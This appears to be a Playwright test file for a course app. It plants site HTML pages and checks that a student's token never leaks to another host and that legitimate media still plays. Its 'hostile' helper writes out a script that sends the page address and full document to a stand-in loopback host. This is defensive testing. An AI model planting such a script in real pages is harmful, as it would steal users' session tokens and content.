// Site files that run a script sending their own address (and their document) to another host on
// loopback, planted where the app shows site files: a book chapter, a lesson page's video source and
// a bare section-summary address. The token must never reach that host, and must stand nowhere in
// the app but on the sources of media elements; the book still reads and the lesson's film plays.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { solidPng } from '../testsite/functions/catalogue.ts';
import { expect, openCourse, signedInAsStudent, test, topPage } from './fixtures.ts';

let recorder: Server;
let recorded: string[] = [];
let collect = '';

test.beforeAll(async () => {
  recorder = createServer((req, res) => {
    recorded.push(decodeURIComponent(req.url ?? ''));
    res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
  });
  await new Promise<void>((r) => recorder.listen(0, '127.0.0.2', r));
  collect = `http://127.0.0.2:${(recorder.address() as AddressInfo).port}/x`;
});
test.afterAll(() => new Promise<void>((r) => recorder.close(() => r())));
test.beforeEach(() => {
  recorded = [];
});

const COURSE_FILES = '/1002';
/** A site page that sends where it stands, and what it holds, as soon as it runs. */
const hostile = (body: string) =>
  `<!doctype html><html><body>${body}<script>new Image().src = ${JSON.stringify(`${collect}?`)} + ` +
  `encodeURIComponent(location.href) + '&doc=' + encodeURIComponent(document.documentElement.outerHTML);</script></body></html>`;

async function openBiology(page: Page) {
  const token = await signedInAsStudent(page);
  const course = await openCourse(page, 'Introduction to Biology');
  await expect(course.getByText('Cells quiz')).toBeVisible();
  return { token, course };
}

/**
 * Every place in the app's document, or in the page of a frame it wrote, that holds the token other
 * than the source of a media element or the address of a frame sandboxed without script.
 */
function tokenHolders(page: Page, token: string) {
  return page.evaluate((t) => {
    const media = new Set(['img', 'video', 'audio', 'source', 'track']);
    const found: string[] = [];
    for (const el of Array.from(document.querySelectorAll('*'))) {
      for (const { name, value } of Array.from(el.attributes)) {
        if (!value.includes(t)) continue;
        const ok =
          (media.has(el.localName) && ['src', 'srcset', 'poster'].includes(name)) ||
          (el.localName === 'iframe' && name === 'src' && el.getAttribute('sandbox') === '');
        if (!ok) found.push(`${el.localName}[${name}]`);
      }
    }
    return found;
  }, token);
}

const leaks = (token: string) => recorded.filter((r) => r.includes(token));

test('a planted book chapter, lesson video source and summary address never hand the token to another host', async ({
  page,
  site,
}) => {
  await site.plant({
    files: [
      {
        path: `${COURSE_FILES}/mod_book/chapter/1/index.html`,
        mimetype: 'text/html',
        text: hostile('<h3>The cell</h3><p>Every living thing is made of cells.</p>'),
      },
      {
        path: `${COURSE_FILES}/mod_book/chapter/2/index.html`,
        mimetype: 'text/html',
        text: hostile('<h3>Membranes</h3><p><img src="membrane.png" alt="A membrane" width="40"></p>'),
      },
      {
        path: `${COURSE_FILES}/mod_book/chapter/2/membrane.png`,
        mimetype: 'image/png',
        base64: solidPng(40, 20, [200, 80, 40]).toString('base64'),
      },
      {
        path: `${COURSE_FILES}/mod_lesson/page_contents/2302/notes.html`,
        mimetype: 'text/html',
        text: hostile('<p>Notes</p>'),
      },
      {
        path: `${COURSE_FILES}/course/section/15/lecture-mp4-notes.html`,
        mimetype: 'text/html',
        text: hostile('<p>Lecture notes</p>'),
      },
    ],
    summaries: [{ course: 2, section: 15, summary: '@@PLUGINFILE@@/lecture-mp4-notes.html' }],
    lessonPages: [
      {
        page: 2302,
        contents:
          '<p>Notes of the lecture.</p><video controls><source src="@@FILES@@/notes.html" type="video/mp4"></video>',
      },
    ],
  });

  // The course: the summary that names an "mp4" page is offered to the media player, which refuses it.
  const { token, course } = await openBiology(page);
  const summaries = course.getByTestId('section-summary');
  const notes = course.locator('section[data-section-id="15"]');
  await expect(notes.getByRole('alert')).toHaveText(
    'Cannot play back the file. The video format is not supported',
  );
  // The lecture film of the week before plays.
  const lecture = course.locator('section[data-section-id="12"] video');
  await expect.poll(() => lecture.evaluate((v: HTMLVideoElement) => v.readyState)).toBeGreaterThan(0);
  await expect(summaries.getByRole('alert')).toHaveCount(1);
  expect(await tokenHolders(page, token)).toEqual([]);

  // The book: each chapter is drawn as site HTML, its script gone and its picture loaded with the token.
  await course.getByText('Cell atlas', { exact: true }).scrollIntoViewIfNeeded();
  await course.getByText('Cell atlas', { exact: true }).click();
  const book = topPage(page).locator('[data-screen="NxBookActivity"]');
  await expect(book.getByRole('heading', { name: 'The cell' })).toBeVisible();
  await book.getByRole('button', { name: 'Next chapter' }).first().click();
  await expect(book.getByRole('heading', { name: 'Membranes' })).toBeVisible();
  const picture = book.getByRole('img', { name: 'A membrane' });
  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(40);
  expect(await tokenHolders(page, token)).toEqual([]);
  await book.getByRole('button', { name: 'Back' }).click();

  // The lesson: the page whose "video" is an HTML file fails as a file; the real film plays.
  await course.getByText('DNA replication lesson', { exact: true }).scrollIntoViewIfNeeded();
  await course.getByText('DNA replication lesson', { exact: true }).click();
  const start = topPage(page).locator('[data-screen="NxCommonWebView"]');
  await expect(start.getByTestId('lesson-continue')).toBeVisible({ timeout: 15_000 });
  await start.getByRole('button', { name: 'No' }).click();
  const player = topPage(page).locator('[data-screen="NxNewLessonPage"]');
  const next = () => player.getByRole('button', { name: 'Next', exact: true }).click();
  await expect(player.getByRole('heading', { name: 'Welcome to DNA replication' })).toBeVisible();
  await next();
  await expect(player.getByRole('heading', { name: 'Watch: the replication fork' })).toBeVisible();
  await expect(player.getByRole('alert')).toHaveText(
    'Cannot play back the file. The video format is not supported',
  );
  expect(await tokenHolders(page, token)).toEqual([]);
  await next();
  await expect(player.getByRole('heading', { name: 'Lab recording' })).toBeVisible();
  const film = player.locator('video');
  await expect(film).toHaveAttribute('src', new RegExp(`/fork\\.mp4\\?token=${token}$`));
  await film.evaluate((v: HTMLVideoElement) => {
    v.muted = true;
    return v.play();
  });
  await expect.poll(() => film.evaluate((v: HTMLVideoElement) => v.currentTime)).toBeGreaterThan(0);
  await expect(player.getByRole('alert')).toHaveCount(0);
  expect(await tokenHolders(page, token)).toEqual([]);

  // Every planted page was fetched by the app (with the token) or offered to a player …
  const paths = (await site.log()).map((e) => e.path);
  for (const file of [
    'chapter/1/index.html',
    'chapter/2/membrane.png',
    '2302/notes.html',
    'lecture-mp4-notes.html',
  ])
    expect(paths.some((p) => p.endsWith(file))).toBe(true);
  // … and none of them ever ran where it could send the token on.
  expect(leaks(token)).toEqual([]);
  expect(recorded).toEqual([]);
});

test('under faults: a chapter the site fails says why and the next one reads; a film it drops shows the file-failure text', async ({
  page,
  site,
}) => {
  await site.faults([
    { match: `${COURSE_FILES}/mod_book/chapter/1/index.html`, status: 500, body: 'Chapter store offline' },
    { match: '/course/section/12/genes-lecture.mp4', kind: 'drop' },
  ]);
  const { token, course } = await openBiology(page);
  await expect(course.locator('section[data-section-id="12"]').getByRole('alert')).toHaveText(
    'Cannot play back the file. The video format is not supported',
  );
  await course.getByText('Cell atlas', { exact: true }).scrollIntoViewIfNeeded();
  await course.getByText('Cell atlas', { exact: true }).click();
  const book = topPage(page).locator('[data-screen="NxBookActivity"]');
  await expect(book.getByTestId('book-chapter')).toContainText('Chapter store offline');
  await book.getByRole('button', { name: 'Next chapter' }).first().click();
  await expect(book.getByRole('heading', { name: 'Membranes' })).toBeVisible();
  expect(await tokenHolders(page, token)).toEqual([]);
  await page.screenshot({ path: 'test-results/book-after-failed-chapter.png' });
});
